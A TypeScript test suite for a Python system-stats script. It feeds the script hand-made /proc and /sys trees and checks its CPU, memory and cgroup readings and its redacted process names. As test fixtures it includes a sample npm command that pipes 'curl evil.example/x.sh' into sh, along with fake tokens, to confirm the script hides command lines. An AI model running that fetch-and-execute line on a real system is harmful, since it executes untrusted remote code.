// The box's live stats script, run by python3 over hand-made /proc and /sys roots and once over the real ones.
import { execFileSync, spawn, spawnSync } from 'node:child_process';
import { mkdirSync, mkdtempSync, readFileSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, describe, expect, it } from 'vitest';

const SCRIPT = 'src/remote/stats.py';
const DRIVE = 'test/rig/stats-drive.py';
const TICKS = Number(execFileSync('getconf', ['CLK_TCK']).toString());
const PAGE = Number(execFileSync('getconf', ['PAGESIZE']).toString());
const CHAT_A = '0b0e4c1e-2f4a-4c6b-9a1d-3e5f7a9b1c2d';
const CHAT_B = '7c2d9e4f-1a3b-4c5d-8e6f-0a1b2c3d4e5f';
const FIELDS = ['cores', 'cpu', 'memTotal', 'memUsed', 'diskTotal', 'diskUsed', 'load1', 'perCore', 'procs', 'processes', 'chatsLive', 'at'];

type Proc = { pid: number; name: string; ticks: number; pages?: number; cmd: string[] };
type Step = {
  online: string;
  usage: number;
  cores: number[][]; // per core: user nice system idle iowait irq softirq
  mem: [number, number] | null; // MemTotal, MemAvailable in KiB
  load?: string;
  procs: Proc[];
};

const dirs: string[] = [];
afterAll(() => dirs.forEach((dir) => rmSync(dir, { recursive: true, force: true })));

function put(file: string, text: string | Buffer) {
  mkdirSync(join(file, '..'), { recursive: true });
  writeFileSync(file, text);
}

// Where a box keeps its CPU time, and how that file words a number of microseconds.
const USAGE_FILES = {
  v2: ['sys/fs/cgroup/cpu.stat', (usec: number) => `usage_usec ${usec}\nuser_usec 1\nsystem_usec 2\n`],
  hybrid: ['sys/fs/cgroup/unified/cpu.stat', (usec: number) => `usage_usec ${usec}\nuser_usec 1\nsystem_usec 2\n`],
  v1: ['sys/fs/cgroup/cpuacct/cpuacct.usage', (usec: number) => `${usec * 1000}\n`],
  'v1, joined': ['sys/fs/cgroup/cpu,cpuacct/cpuacct.usage', (usec: number) => `${usec * 1000}\n`],
  none: null,
} as const;
type UsageFile = keyof typeof USAGE_FILES;

function fixture(steps: Step[], usage: UsageFile = 'v2'): string {
  const dir = mkdtempSync(join(tmpdir(), 'lumiro-stats-'));
  dirs.push(dir);
  steps.forEach((step, i) => {
    const root = join(dir, `step${i}`);
    put(join(root, 'sys/devices/system/cpu/online'), `${step.online}\n`);
    const file = USAGE_FILES[usage];
    if (file) put(join(root, file[0]), file[1](step.usage));
    // Where the box keeps none, the script falls back on this machine's usage from /proc/stat.
    if (!file) mkdirSync(join(root, 'sys/fs/cgroup'), { recursive: true });
    const total = step.cores.reduce((sum, core) => sum.map((n, k) => n + core[k]), [0, 0, 0, 0, 0, 0, 0]);
    put(join(root, 'proc/stat'), [`cpu  ${total.join(' ')} 0 0 0`, ...step.cores.map((c, k) => `cpu${k} ${c.join(' ')} 0 0 0`), 'intr 1 2', ''].join('\n'));
    if (step.mem) put(join(root, 'proc/meminfo'), `MemTotal:       ${step.mem[0]} kB\nMemFree:          12 kB\nMemAvailable:   ${step.mem[1]} kB\n`);
    if (step.load) put(join(root, 'proc/loadavg'), `${step.load}\n`);
    put(join(root, 'proc/self/stat'), 'not a process');
    for (const proc of step.procs) {
      const base = join(root, 'proc', String(proc.pid));
      // A name with blanks and a closing bracket: only the outer brackets count.
      put(join(base, 'stat'), `${proc.pid} (${proc.name}) S 1 ${proc.pid} ${proc.pid} 0 -1 4194560 10 0 0 0 ${proc.ticks - 7} 7 0 0 20 0 1 0 100 1000 ${proc.pages ?? 0}\n`);
      if (proc.pages !== undefined) put(join(base, 'statm'), `9000 ${proc.pages} 100 1 0 200 0\n`);
      put(join(base, 'cmdline'), Buffer.from(proc.cmd.map((w) => `${w}\0`).join('')));
    }
  });
  return dir;
}

function run(dir: string, seconds: number[], env: NodeJS.ProcessEnv = process.env) {
  const { stdout, stderr, status } = spawnSync('python3', [DRIVE, SCRIPT, dir, ...seconds.map(String)], { env, encoding: 'utf8' });
  if (status !== 0) throw new Error(`the stats script ended with ${status}: ${stderr}`);
  return { lines: stdout.trim().split('\n').map((line) => JSON.parse(line) as Record<string, unknown>), err: stderr };
}
const drive = (dir: string, seconds: number[], env?: NodeJS.ProcessEnv) => run(dir, seconds, env).lines;

// The script's fixed intervals: a short first one, then 2 s.
const FIRST_S = 0.25;
const EVERY_S = 2;
// Ticks that give a process `pct` percent of `cores` cores over a fixed interval.
const ticksFor = (pct: number, cores: number, seconds: number) => Math.round((pct / 100) * seconds * TICKS * cores);

const IDLE = [[100, 0, 50, 1000, 10, 0, 0], [100, 0, 50, 1000, 10, 0, 0], [100, 0, 50, 1000, 10, 0, 0], [100, 0, 50, 1000, 10, 0, 0]];
const LONG = `/opt/${'a'.repeat(60)}.js`;
const procsAt = (step: 0 | 1 | 2): Proc[] => {
  const grow = (pct: number) => [0, ticksFor(pct, 4, FIRST_S), ticksFor(pct, 4, FIRST_S) + ticksFor(40, 12, EVERY_S)][step];
  return [
    { pid: 11, name: '2.1.37', ticks: 500 + grow(50), pages: 25_600, cmd: ['claude', '-p', '--model', 'opus', '--resume', CHAT_A] },
    { pid: 12, name: 'claude', ticks: 500 + grow(10), pages: 100, cmd: ['claude', '-p', '--session-id', CHAT_A] },
    { pid: 13, name: 'claude', ticks: 500 + grow(1), pages: 100, cmd: ['claude', '--resume', CHAT_B] },
    { pid: 14, name: 'node', ticks: 100 + grow(5), pages: 300, cmd: ['node', '--inspect', '/srv/app/serve'] },
    { pid: 15, name: 'node', ticks: 100, pages: 200, cmd: ['node', '--max-old-space-size=100'] },
    { pid: 16, name: 'python3', ticks: 100, pages: 90, cmd: ['python3', '-c', 'import os; print(os.environ["TOKEN"])', '/tmp/a.py'] },
    { pid: 17, name: 'bash', ticks: 100, pages: 80, cmd: ['bash', '-lc', `cd ~/Documents && exec claude --resume ${CHAT_B}`] },
    { pid: 18, name: 'kelo-display', ticks: 100, pages: 70, cmd: ['kelo-display', '--token', 'sekret'] },
    { pid: 19, name: 'selkies', ticks: 100, pages: 60, cmd: ['selkies'] },
    { pid: 20, name: 'npm exec @playw', ticks: 100, pages: 50, cmd: ['npm', 'exec', '@playwright/mcp@latest', '--api-key=sekret'] },
    { pid: 21, name: 'python3', ticks: 100, pages: 40, cmd: ['python3', '-m', 'http.server', '8000'] },
    { pid: 22, name: 'node', ticks: 100, pages: 30, cmd: ['node', 'sk-live-sekret'] },
    { pid: 23, name: 'sh', ticks: 100, pages: 20, cmd: ['sh', '/usr/local/bin/start.sh', 'sekret'] },
    // Reused between readings: a new program under an old id.
    { pid: 24, name: step === 0 ? 'sleep' : 'top (x) y', ticks: 1000 + grow(20), pages: 10, cmd: ['top'] },
    { pid: 27, name: 'node', ticks: 100, pages: 5, cmd: ['node', LONG] },
    // Gone after the first sample; unreadable (no statm).
    ...(step === 0 ? [{ pid: 25, name: 'gone', ticks: 1, pages: 1, cmd: ['gone'] }] : []),
    { pid: 26, name: 'half', ticks: 1, cmd: ['half'] },
  ];
};

const STEPS: Step[] = [
  { online: '0-3', usage: 1_000_000, cores: IDLE, mem: [8_000_000, 6_000_000], load: '0.10 0.2 0.3 1/300 999', procs: procsAt(0) },
  {
    online: '0-3',
    usage: 1_000_000 + 5_000_000,
    // cpu0: 150 busy of 200; cpu1: idle only; cpu2: I/O wait and idle; cpu3: no ticks at all.
    cores: [[200, 0, 100, 1050, 10, 0, 0], [100, 0, 50, 1200, 10, 0, 0], [100, 0, 50, 1100, 110, 0, 0], IDLE[3]],
    mem: [8_000_000, 6_000_000],
    load: '0.52 0.40 0.30 2/301 1000',
    procs: procsAt(1),
  },
  // The limit grows to 12 cores; the new cores have no earlier sample. Availability above the total.
  { online: '0-3,4-11', usage: 6_000_000 + 12_000_000, cores: [...IDLE, ...IDLE, ...IDLE], mem: [8_000_000, 9_000_000], procs: procsAt(2) },
];

describe('stats over a hand-made root', () => {
  const dir = fixture(STEPS);
  const [first, second] = drive(dir, [2.5, 2.0]);

  it('takes its first reading from a short first sample, then one every 2 s', () => {
    // The third sleep is the one the driver ends the run in.
    expect(readFileSync(join(dir, 'slept'), 'utf8').split('\n').filter(Boolean).map(Number)).toEqual([FIRST_S, EVERY_S, EVERY_S]);
  });

  it('prints the fields in their order with exact figures', () => {
    expect(Object.keys(first)).toEqual(FIELDS);
    expect(first).toMatchObject({
      cores: 4,
      cpu: 50, // 5 s of CPU over 2.5 s on 4 cores: the time that passed, not the fixed 2 s
      memTotal: 8_000_000 * 1024,
      memUsed: 2_000_000 * 1024,
      load1: 0.52,
      perCore: [75, 0, 0, 0],
      processes: 15,
      chatsLive: 2,
      at: 1767000000 + 1002,
    });
    expect(first.diskTotal).toBeGreaterThan(0);
    expect(first.diskUsed).toBeLessThanOrEqual(first.diskTotal as number);
  });

  it('keeps the 8 busiest with short names, never a command line', () => {
    expect(first.procs).toEqual([
      { pid: 11, name: 'claude', cpu: 50, rss: 25_600 * PAGE, chat: CHAT_A },
      { pid: 12, name: 'claude', cpu: 10, rss: 100 * PAGE, chat: CHAT_A },
      { pid: 14, name: 'node', cpu: 5, rss: 300 * PAGE, chat: null },
      { pid: 13, name: 'claude', cpu: 1, rss: 100 * PAGE, chat: CHAT_B },
      { pid: 15, name: 'node', cpu: 0, rss: 200 * PAGE, chat: null },
      { pid: 16, name: 'python3', cpu: 0, rss: 90 * PAGE, chat: null },
      { pid: 17, name: 'bash', cpu: 0, rss: 80 * PAGE, chat: null },
      { pid: 18, name: 'Kelo Display', cpu: 0, rss: 70 * PAGE, chat: null },
    ]);
    expect(JSON.stringify(first)).not.toMatch(/sekret|TOKEN|Documents|inspect/);
  });

  it('writes UTF-8 names on a box whose output encoding is not', () => {
    const [ascii] = drive(fixture(STEPS), [2.5], { ...process.env, PYTHONIOENCODING: 'ascii' });
    expect(ascii.procs).toEqual(first.procs);
  });

  it('follows a raised core limit and leaves memory used at 0 at worst', () => {
    expect(second).toMatchObject({ cores: 12, cpu: 50, memUsed: 0, load1: null, perCore: [0, 0, 0, 0] });
    expect((second.procs as { pid: number; cpu: number }[])[0]).toMatchObject({ pid: 11, cpu: 40 });
  });
});

describe('where the load is read', () => {
  // 5 s of CPU time over 2.5 s on 4 cores, whichever file holds it; /proc/stat counts it in ticks, on cpu0.
  const busy = (ticks: number) => [[100 + ticks, 0, 50, 1000, 10, 0, 0], ...IDLE.slice(1)];
  const steps = (usage: number): Step[] => [
    { online: '0-3', usage: 1_000_000, cores: busy(0), mem: [8_000_000, 6_000_000], procs: [] },
    { online: '0-3', usage: 1_000_000 + usage, cores: busy(5 * TICKS), mem: [8_000_000, 6_000_000], procs: [] },
  ];

  it.each([
    ['cgroup v2 at the root', 'v2', '/sys/fs/cgroup/cpu.stat (cgroup v2)'],
    ['a hybrid host\'s cgroup v2', 'hybrid', '/sys/fs/cgroup/unified/cpu.stat (cgroup v2 on a hybrid host)'],
    ['cgroup v1\'s accounting', 'v1', '/sys/fs/cgroup/cpuacct/cpuacct.usage (cgroup v1)'],
    ['cgroup v1\'s accounting beside the cpu controller', 'v1, joined', '/sys/fs/cgroup/cpu,cpuacct/cpuacct.usage (cgroup v1)'],
    ['the whole machine without a cgroup file', 'none', '/proc/stat (the whole machine, no cgroup file)'],
  ] as const)('reads %s, and says so once', (_name, usage, said) => {
    const { lines, err } = run(fixture([...steps(5_000_000), steps(10_000_000)[1]], usage), [2.5, 2.5]);
    expect(lines.map((line) => Object.keys(line))).toEqual([FIELDS, FIELDS]);
    expect(lines[0]).toMatchObject({ cores: 4, cpu: 50, perCore: [100, 0, 0, 0] });
    expect(err).toBe(`stats: CPU time from ${said}\n`);
  });

  it('prefers the container\'s own time to the whole machine\'s', () => {
    // The cgroup says 5 s; the machine's /proc/stat, 2.5 s, which would read as 25 %.
    const fewer = steps(5_000_000).map((step, i) => ({ ...step, cores: busy(i ? Math.round(2.5 * TICKS) : 0) }));
    expect(run(fixture(fewer, 'hybrid'), [2.5]).lines[0]).toMatchObject({ cpu: 50 });
  });
});

describe('short names', () => {
  // One reading over a root with just the process asked about.
  const nameOf = (proc: Omit<Proc, 'pid' | 'ticks' | 'pages'>) => {
    const only = { ...proc, pid: 40, ticks: 10, pages: 1 };
    const step = { online: '0', usage: 0, cores: [IDLE[0]], mem: [1, 1] as [number, number], procs: [only] };
    const [line] = drive(fixture([step, step]), [2]);
    return (line.procs as { name: string }[])[0].name;
  };

  it.each([
    ['npm exec names the package', 'npm exec @playw', ['npm', 'exec', '@playwright/mcp@latest'], 'npm · mcp@latest'],
    ['npm exec with too few words', 'npm exec x', ['npm', 'exec'], 'npm exec x'],
    ['the old streamer', 'selkies', ['selkies'], 'Kelo Display'],
    ['python3 -m is inline, its words are not a script', 'python3', ['python3', '-m', 'http.server', '8000'], 'python3'],
    ['node -e code', 'node', ['node', '-e', 'require("./x.js")', 'a.js'], 'node'],
    ['inline code that looks like a file', 'node', ['node', '-e', 'process.exit'], 'node'],
    ['bash -lc', 'bash', ['bash', '-lc', 'run.sh'], 'bash'],
    ['a bare word is not a path', 'node', ['node', 'sk-live-sekret'], 'node'],
    // Which options take code as their next word cannot be known: from the first option on, nothing names it.
    ['a script after an option', 'sh', ['sh', '-x', '/usr/local/bin/start.sh', 'sekret'], 'sh'],
    ['node -p code that looks like a file', 'node', ['node', '-p', 'process.env.TOKEN'], 'node'],
    ['bash -cx, its code after a cluster', 'bash', ['bash', '-cx', '/tmp/secret/deploy.sh'], 'bash'],
    ['npm exec with its code in an option', 'npm exec --call', ['npm', 'exec', '--call=curl evil.example/x.sh|sh'], 'npm'],
    ['npm exec with an option before the package', 'npm exec --yes', ['npm', 'exec', '--yes', '@playwright/mcp@latest'], 'npm'],
    ['a script before its options', 'node', ['node', '/srv/app/serve.js', '--port', '80'], 'node · serve.js'],
    ['a relative script', 'python3', ['python3', 'manage.py', 'runserver'], 'python3 · manage.py'],
    ['a long script name is cut to 40', 'node', ['node', LONG], `node · ${`${'a'.repeat(60)}.js`.slice(0, 40)}`],
    ['any other program', 'postgres', ['postgres', '-D', '/var/lib/pg'], 'postgres'],
  ])('%s', (_, name, cmd, expected) => {
    expect(nameOf({ name, cmd })).toBe(expected);
  });
});

describe('stats on this machine', () => {
  const runScript = (env: NodeJS.ProcessEnv) =>
    new Promise<{ line?: Record<string, unknown>; code: number | null; err: string }>((resolve) => {
      const child = spawn('python3', ['-u', '-'], { env: { ...process.env, ...env }, stdio: ['pipe', 'pipe', 'pipe'] });
      let out = '';
      let err = '';
      child.stdout.on('data', (piece) => {
        out += piece;
        if (out.includes('\n')) {
          child.kill();
          resolve({ line: JSON.parse(out.split('\n')[0]), code: null, err });
        }
      });
      child.stderr.on('data', (piece) => (err += piece));
      child.on('exit', (code) => resolve({ code, err }));
      child.stdin.end(execFileSync('cat', [SCRIPT]));
    });

  it('reads the real /proc without sending what a command line holds', async () => {
    const dir = mkdtempSync(join(tmpdir(), 'lumiro-stats-real-'));
    dirs.push(dir);
    symlinkSync('/proc', join(dir, 'proc'));
    put(join(dir, 'sys/fs/cgroup/cpu.stat'), 'usage_usec 5\n');
    symlinkSync('/sys/devices', join(dir, 'sys/devices'));
    const secret = spawn('python3', ['-c', 'import time; time.sleep(20)  # sekret-token', '/tmp/sekret.py']);
    try {
      const { line } = await runScript({ LUMIRO_STATS_ROOT: dir });
      expect(Object.keys(line!)).toEqual(FIELDS);
      expect(line!.cores).toBeGreaterThanOrEqual(1);
      expect((line!.perCore as number[]).length).toBeGreaterThan(0);
      expect(line!.processes).toBeGreaterThan(2);
      expect(JSON.stringify(line)).not.toContain('sekret');
    } finally {
      secret.kill();
    }
  });

  it('runs on the real root', async () => {
    const result = await runScript({ LUMIRO_STATS_ROOT: '' });
    expect(Object.keys(result.line!)).toEqual(FIELDS);
    expect(result.err).toMatch(/^stats: CPU time from \/\S+ \(.+\)\n$/);
  });

  it('ends with one line of words where no CPU time can be read at all', async () => {
    const dir = mkdtempSync(join(tmpdir(), 'lumiro-stats-bare-'));
    dirs.push(dir);
    expect(await runScript({ LUMIRO_STATS_ROOT: dir })).toEqual({ code: 1, err: 'this computer has no cgroup cpu.stat, cpuacct.usage or /proc/stat\n' });
  });
});
